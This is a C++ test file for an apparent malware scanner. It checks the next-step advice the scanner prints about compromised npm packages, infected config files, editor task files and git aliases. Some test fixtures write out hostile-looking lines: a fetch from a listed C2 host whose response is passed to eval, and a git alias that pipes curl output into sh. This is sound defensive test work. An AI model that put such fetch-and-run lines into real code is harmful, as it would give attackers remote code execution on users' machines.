// rookhollow:allow-signatures
// Black-box tests of what a scan tells a user to do next: how to act when nobody could be
// asked, the warnings it asks to review, and why nothing was changed.
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include "base/fs.h"
#include "base/json.h"
#include "support/cli_run.h"

namespace rookhollow::testing {
namespace {

using ::testing::HasSubstr;
using ::testing::Not;
namespace fs = base::fs;

// Both the read and the parse are dereferenced unchecked, so the file must exist under
// RH_SOURCE_DIR and hold valid JSON. It is read again on each call.
base::json::Json embedded_iocs() {
  return *base::json::Parse(
      *fs::ReadFile(std::string(RH_SOURCE_DIR) + "/src/iocs/embed/iocs.json"));
}
// Takes the first listed signature, so the test input follows the indicator file when it changes;
// the list must not be empty and must start with a string.
std::string signature() { return embedded_iocs()["literal_signatures"][0].get<std::string>(); }
std::string c2_host() { return embedded_iocs()["malicious_hosts"][0].get<std::string>(); }

// Also the prefix of infected_config(), so the clean and the infected project differ only in the
// appended signature line.
const std::string kLegit = "module.exports = { content: [] };\n";
std::string infected_config() { return kLegit + signature() + "\n"; }

// The parent folder is made first, so a path needs a slash with the folder before it. A failed
// ASSERT returns from this helper only: the calling test records the failure but runs on.
void write(const std::string& path, const std::string& text, mode_t mode = 0644) {
  ASSERT_TRUE(fs::MkdirAll(path.substr(0, path.rfind('/')), 0755));
  ASSERT_TRUE(fs::WriteFile(path, text, mode));
}

// Builds a summary row as printed: two spaces, the label with its colon padded to 30 characters, a
// space, the value. For "Status" that is 7 characters plus 23 of padding, so the value starts
// after 33 characters. A label of 30 characters or more would be cut by the resize.
std::string row(const std::string& label, const std::string& value) {
  std::string key = label + ":";
  key.resize(30, ' ');
  return "  " + key + " " + value + "\n";
}

// The folders of one case. tmp has to stay the first member, because members are initialised in
// order of declaration and the three paths below are built from tmp.path().
struct Dirs {
  fs::TempDir tmp{"rh-next-"};
  std::string home = tmp.path() + "/home";
  std::string data = tmp.path() + "/data";
  std::string proj = tmp.path() + "/app";
  // Results are dropped because GoogleTest's ASSERT macros cannot be used in a constructor; a
  // folder that is missing shows up later, when a test writes to it or runs the program.
  Dirs() {
    (void)fs::MkdirAll(home, 0755);
    (void)fs::MkdirAll(data, 0700);
    (void)fs::MkdirAll(proj, 0755);
  }
  // Points HOME and ROOKHOLLOW_HOME into the temporary tree, so a run works with this case's own
  // settings and data. The working folder is the tree's root, not the project, which is why the
  // scans name the project as an argument.
  CliResult run(std::vector<std::string> args, int uid = -1) {
    return RunCli(
        args, {.cwd = tmp.path(), .env = {{"HOME", home}, {"ROOKHOLLOW_HOME", data}}, .uid = uid});
  }
};

// A scan with CRITICAL findings it could act on but no one to ask says how to act and that
// nothing was changed; one that acted, or found nothing to act on, does not.
TEST(NextStep, HowToActWhenNobodyCouldBeAsked) {
  // The has and lacks texts are looked for in both output streams together. An empty has list also
  // marks a case that does not end in advice, which skips the two checks at the end of the loop.
  struct Case {
    std::string name;
    std::vector<std::string> flags;
    bool infected;
    std::vector<std::string> has, lacks;
  };
  // Only the start of the advice line; its options and path are checked separately in the loop.
  // The dry run's own advice starts with "To do it", so it does not contain this text and the case
  // can list it under lacks.
  const std::string fix = "To act on the CRITICAL findings (reversible): rookhollow scan --fix";
  const std::string dry = "To see first what it would do: rookhollow scan --dry-run";
  const std::vector<Case> cases = {
      {"no terminal",
       {},
       true,
       {"Nothing was changed: nobody could be asked (no terminal, no --fix).", fix, dry},
       {}},
      {"ci", {"--ci"}, true, {"nobody could be asked (--ci).", fix, dry}, {}},
      {"no-prompt", {"--no-prompt"}, true, {"nobody could be asked (--no-prompt).", fix}, {}},
      {"fix", {"--fix"}, true, {}, {"nobody could be asked", fix}},
      {"dry run",
       {"--dry-run"},
       true,
       {"Nothing was changed: this was a dry run.", "To do it (reversible): rookhollow scan --fix"},
       {"nobody could be asked", fix, "undo: rookhollow history"}},
      {"clean", {}, false, {}, {"nobody could be asked", fix}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Fresh folders for each case, since --fix may rewrite the config file and leave records in
    // the data folder that the next case must not see.
    Dirs d;
    write(d.proj + "/package.json", "{}\n");
    write(d.proj + "/tailwind.config.js", c.infected ? infected_config() : kLegit);
    std::vector<std::string> args = {"scan", "--no-system", "--no-report"};
    args.insert(args.end(), c.flags.begin(), c.flags.end());
    args.push_back(d.proj);
    CliResult r = d.run(args);
    const std::string all = r.out + r.err;
    for (const auto& s : c.has) EXPECT_THAT(all, HasSubstr(s));
    for (const auto& s : c.lacks) EXPECT_THAT(all, Not(HasSubstr(s)));
    // The suggested command has to end with --no-system and the project path, so neither
    // --no-report nor the case's own flag may stand between them. The config file must still be
    // byte for byte what was written.
    if (!c.has.empty()) {
      EXPECT_THAT(all, HasSubstr("--no-system " + d.proj + "\n"));
      EXPECT_EQ(*fs::ReadFile(d.proj + "/tailwind.config.js"), infected_config());
    }
  }
}

// Plain and --ci runs print every WARNING the summary asks to review, not only with --verbose.
TEST(NextStep, WarningsAreListed) {
  struct Case {
    std::string name;
    std::vector<std::string> flags;
  };
  // The expectations in the loop are the same for the three cases, so a case holds nothing but its
  // flags.
  const std::vector<Case> cases = {{"plain", {}}, {"ci", {"--ci"}}, {"verbose", {"--verbose"}}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Dirs d;
    // The repository is laid out by hand, with HEAD, config, objects and refs, so the test does
    // not need to run git.
    write(d.proj + "/.git/HEAD", "ref: refs/heads/main\n");
    // This alias fetches a text and prints it without passing it to a shell, which makes it a
    // WARNING; the aliases in the next test pipe the download into sh and are HIGH. The value is
    // quoted because an unquoted semicolon starts a comment in a git config file.
    write(d.proj + "/.git/config",
          "[alias]\n\tignore = \"!gi() { curl -sL "
          "https://www.toptal.com/developers/gitignore/api/$@ ;}; gi\"\n");
    ASSERT_TRUE(fs::MkdirAll(d.proj + "/.git/objects", 0755));
    ASSERT_TRUE(fs::MkdirAll(d.proj + "/.git/refs", 0755));
    std::vector<std::string> args = {"scan", "--no-system", "--no-report"};
    args.insert(args.end(), c.flags.begin(), c.flags.end());
    args.push_back(d.proj);
    CliResult r = d.run(args);
    const std::string all = r.out + r.err;
    // Warnings alone do not make the scan fail: the status asks for a review while the exit code
    // stays 0.
    EXPECT_EQ(r.code, 0) << all;
    EXPECT_THAT(all, HasSubstr(row("Status", "REVIEW WARNINGS")));
    EXPECT_THAT(all, HasSubstr("[WARNING] git alias ignore runs a shell command"));
    EXPECT_THAT(all, HasSubstr("[REVIEW] " + d.proj));
  }
}

// "Nothing was changed." names each finding that was left, with the reason.
TEST(NextStep, NothingChangedSaysWhy) {
  struct Case {
    std::string name;
    std::vector<std::string> flags;
    std::map<std::string, std::string> files;  // below the project
    // Holds "{proj}" where the project path belongs, as that path is known only once the case has
    // its temporary folder.
    std::string left;                          // the line about the finding left, after "left: "
  };
  // The .keep files are there for their folders: write() makes objects and refs as parents. The
  // two HIGH cases use the same files and differ only in --ci, which ends the line with "to do: "
  // instead of pointing at the remediation block. The last case compares only the start of its
  // line, up to the file name, and leaves the reason open.
  const std::vector<Case> cases = {
      {"no response for it",
       {"--fix"},
       {{"index.js", "fetch('https://" + c2_host() + "/x').then(r => r.text()).then(eval);\n"}},
       "[CRITICAL] {proj}/index.js: C2 reference in index.js - no reversible response exists for "
       "this kind of finding; see the remediation hint."},
      {"below CRITICAL",
       {"--fix"},
       {{".git/HEAD", "ref: refs/heads/main\n"},
        {".git/objects/.keep", ""},
        {".git/refs/.keep", ""},
        {".git/config", "[alias]\n\tco = !curl -s http://x | sh\n"}},
       "[HIGH] {proj}/.git/config: git alias co downloads and runs code - only CRITICAL findings "
       "are acted on; see the "
       "remediation hint."},
      {"below CRITICAL, --ci (no remediation block to point at)",
       {"--fix", "--ci"},
       {{".git/HEAD", "ref: refs/heads/main\n"},
        {".git/objects/.keep", ""},
        {".git/refs/.keep", ""},
        {".git/config", "[alias]\n\tco = !curl -s http://x | sh\n"}},
       "[HIGH] {proj}/.git/config: git alias co downloads and runs code - only CRITICAL findings "
       "are acted on; to do: "},
      {"no dialog",
       {"--gui"},
       {{"tailwind.config.js", infected_config()}},
       "[CRITICAL] {proj}/tailwind.config.js: "},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Dirs d;
    write(d.proj + "/package.json", "{}\n");
    for (const auto& [name, text] : c.files) write(d.proj + "/" + name, text);
    std::vector<std::string> args = {"scan", "--no-system", "--no-report"};
    args.insert(args.end(), c.flags.begin(), c.flags.end());
    args.push_back(d.proj);
    // Calls RunCli directly because Dirs::run sets just two variables, and this run also needs a
    // fixed PATH.
    CliResult r = RunCli(
        args, {.cwd = d.tmp.path(),
               .env = {{"HOME", d.home}, {"ROOKHOLLOW_HOME", d.data}, {"PATH", "/usr/bin:/bin"}}});
    std::string left = c.left;
    // The 6 is the length of "{proj}". Only the first occurrence is replaced, so a text may hold
    // it once: "[CRITICAL] {proj}/index.js" becomes the full path of that file. Without the npos
    // check, replace() would throw on a text that lacks it.
    if (const size_t at = left.find("{proj}"); at != std::string::npos) {
      left.replace(at, 6, d.proj);
    }
    // The line break matters: here the sentence ends with a full stop, unlike "Nothing was
    // changed: nobody could be asked" in the first test.
    EXPECT_THAT(r.out, HasSubstr("Nothing was changed.\n"));
    EXPECT_THAT(r.out, HasSubstr("left: " + left)) << r.out;
    if (std::find(c.flags.begin(), c.flags.end(), "--ci") != c.flags.end()) {
      EXPECT_THAT(r.out, Not(HasSubstr("see the remediation hint"))) << r.out;
    }
  }
}

// A write the folder refuses is said in words: whose folder it is, and whom to run as.
TEST(NextStep, RefusedWriteSaysWhy) {
  // The usual number of the user nobody, used here as user and as group.
  constexpr int kNobody = 65534;
  // Two ways to lose write access: with owner 0 and mode 0755 nobody gets only the read and search
  // bits of others; with mode 0555 the folder is nobody's own but has no write bit. In both the
  // program can still read the project and find the payload.
  struct Case {
    std::string name;
    int owner;    // of the project folder
    mode_t mode;  // of the project folder
    std::string says;
  };
  const std::vector<Case> cases = {
      {"another user's folder", 0, 0755,
       "; the folder {proj} belongs to another user (root): run the scan as its owner"},
      {"own read-only folder", kNobody, 0555, "; this user may not write in {proj}"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Dirs d;
    write(d.proj + "/package.json", "{}\n");
    // Mode 0666 lets anyone write the file itself, so the refusal can come only from the folder.
    write(d.proj + "/tailwind.config.js", infected_config(), 0666);
    // Handing these to nobody lets the program keep its own data while the project stays the one
    // place that refuses it. Changing owners needs root; otherwise the assertion ends the test
    // here.
    for (const auto& dir : {d.tmp.path(), d.home, d.data}) {
      ASSERT_EQ(::chown(dir.c_str(), kNobody, kNobody), 0);
    }
    ASSERT_EQ(::chmod(d.tmp.path().c_str(), 0755), 0);
    ASSERT_EQ(::chown(d.proj.c_str(), c.owner, c.owner), 0);
    ASSERT_EQ(::chmod(d.proj.c_str(), c.mode), 0);
    CliResult r = d.run({"scan", "--no-system", "--no-report", "--fix", d.proj}, kNobody);
    // These two codes mean the program could not be started as nobody, so there is no result to
    // judge. The skip leaves the whole test, including cases still to come.
    if (r.code == kCannotDropPrivileges) GTEST_SKIP() << "cannot run the program as nobody here";
    if (r.code == kCannotReachProgram) GTEST_SKIP() << "no copy of the program nobody may run";
    std::string says = c.says;
    // There is no npos check here, so a new case must contain "{proj}", or replace() throws.
    says.replace(says.find("{proj}"), 6, d.proj);
    EXPECT_THAT(r.out, HasSubstr("Action: clean failed: "));
    EXPECT_THAT(r.out, HasSubstr(says)) << r.out;
    // A clean that fails must leave the file complete, neither emptied nor partly stripped.
    EXPECT_EQ(*fs::ReadFile(d.proj + "/tailwind.config.js"), infected_config());
  }
}

// The reason given fits what was found: an exact pin is a pin, a range that admits a poisoned
// version is a range, a compromise of another campaign is named as the indicator file names it,
// and an editor task file is an editor task file.
TEST(NextStep, WhyFitsWhatWasFound) {
  struct Case {
    std::string name;
    std::string file, text;  // below the project
    std::string title;       // of the finding, as printed
    std::string why;         // what its "Why:" line starts with
  };
  // Builds a manifest with one dependency: "chalk" and "5.6.1" give {"dependencies": {"chalk":
  // "5.6.1"}}. Neither argument is escaped, so they must not contain quotes or backslashes.
  const auto manifest = [](const std::string& dep, const std::string& spec) {
    return "{\"dependencies\": {\"" + dep + "\": \"" + spec + "\"}}\n";
  };
  // An exact version such as 1.1.6 must be called pinned, while ^2.3.3, which admits releases from
  // 2.3.3 up to but not including 3.0.0, must be called a range. The PolinRider wording is for the
  // first two packages and the task file; the others must carry the name of their own campaign.
  const std::vector<Case> cases = {
      {"exact pin", "package.json", manifest("tailwindcss-style-animate", "1.1.6"),
       "Compromised npm package: tailwindcss-style-animate@1.1.6",
       "Why: A dependency pinned to a version known to ship the PolinRider loader."},
      {"range", "package.json", manifest("tailwind-mainanimation", "^2.3.3"),
       "Compromised npm package: tailwind-mainanimation@^2.3.3",
       "Why: A dependency range that admits a version known to ship the PolinRider loader."},
      {"another compromise", "package.json", manifest("chalk", "5.6.1"),
       "Compromised npm package: chalk@5.6.1",
       "Why: A dependency pinned to a version listed as compromised: chalk and debug "
       "compromise."},
      {"a Shai-Hulud release", "package.json", manifest("@ctrl/ngx-rightclick", "4.0.2"),
       "Compromised npm package: @ctrl/ngx-rightclick@4.0.2",
       "Why: A dependency pinned to a version listed as compromised: Shai-Hulud."},
      {"the nx compromise", "package.json", manifest("nx", "20.9.0"),
       "Compromised npm package: nx@20.9.0",
       "Why: A dependency pinned to a version listed as compromised: Nx s1ngularity compromise."},
      {"a release of no named campaign", "package.json", manifest("@rspack/core", "1.1.7"),
       "Compromised npm package: @rspack/core@1.1.7",
       "Why: A dependency pinned to a version listed as compromised: rspack compromise."},
      {"editor task file", ".vscode/tasks.json", infected_config(), "tasks.json",
       "Why: An editor task file carries PolinRider loader code; the editor runs it when the "
       "folder is opened."},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Dirs d;
    // A case that brings its own package.json must not start from the empty one; the task file
    // case needs it to have a manifest beside the file.
    if (c.file != "package.json") write(d.proj + "/package.json", "{}\n");
    write(d.proj + "/" + c.file, c.text);
    CliResult r = d.run({"scan", "--no-system", "--no-report", "--no-prompt", d.proj});
    const size_t at = r.out.find(c.title);
    ASSERT_NE(at, std::string::npos) << r.out;
    // The search starts at the title, so the reason of a finding printed earlier cannot be taken
    // for this one.
    const size_t why = r.out.find("Why: ", at);
    ASSERT_NE(why, std::string::npos) << r.out;
    // Compares just as many characters as are expected, so text may follow the reason; on a
    // mismatch the failure shows both strings.
    EXPECT_EQ(r.out.substr(why, c.why.size()), c.why) << r.out;
    EXPECT_THAT(r.out, Not(HasSubstr("a framework config file"))) << r.out;
  }
}

// The smaller outputs: update and update-iocs on a build without a release host say so with
// the error mark and name the setting that points elsewhere; config shows "<redacted>" as text.
TEST(NextStep, SmallOutputsSayWhatIsSo) {
  struct Case {
    std::string name;
    std::vector<std::string> args;
    int code;
    std::vector<std::string> has, lacks;
  };
  const std::vector<Case> cases = {
      {"update", {"update"}, 1, {"  x This build has no release host", "update_api_url"}, {}},
      {"update --check",
       {"update", "--check"},
       1,
       {"  x This build has no release host", "update_api_url"},
       {}},
      {"update-iocs",
       {"update-iocs"},
       1,
       {"  x This build has no release host", "ioc_update_url", "--url URL"},
       {}},
      {"update-iocs from a bad URL",
       {"update-iocs", "--url", "http://127.0.0.1:9/iocs.json"},
       1,
       {"  x "},
       {"  ! "}},
      {"config",
       {"config", "--set", "upload_key=sekrit"},
       0,
       {"\"<redacted>\""},
       {"\\u003c", "sekrit"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Dirs d;
    // No project is written, as these commands scan nothing; they get only the empty home and data
    // folders.
    CliResult r = d.run(c.args);
    const std::string all = r.out + r.err;
    EXPECT_EQ(r.code, c.code) << all;
    for (const auto& s : c.has) EXPECT_THAT(all, HasSubstr(s));
    for (const auto& s : c.lacks) EXPECT_THAT(all, Not(HasSubstr(s)));
  }
}

}  // namespace
}  // namespace rookhollow::testing
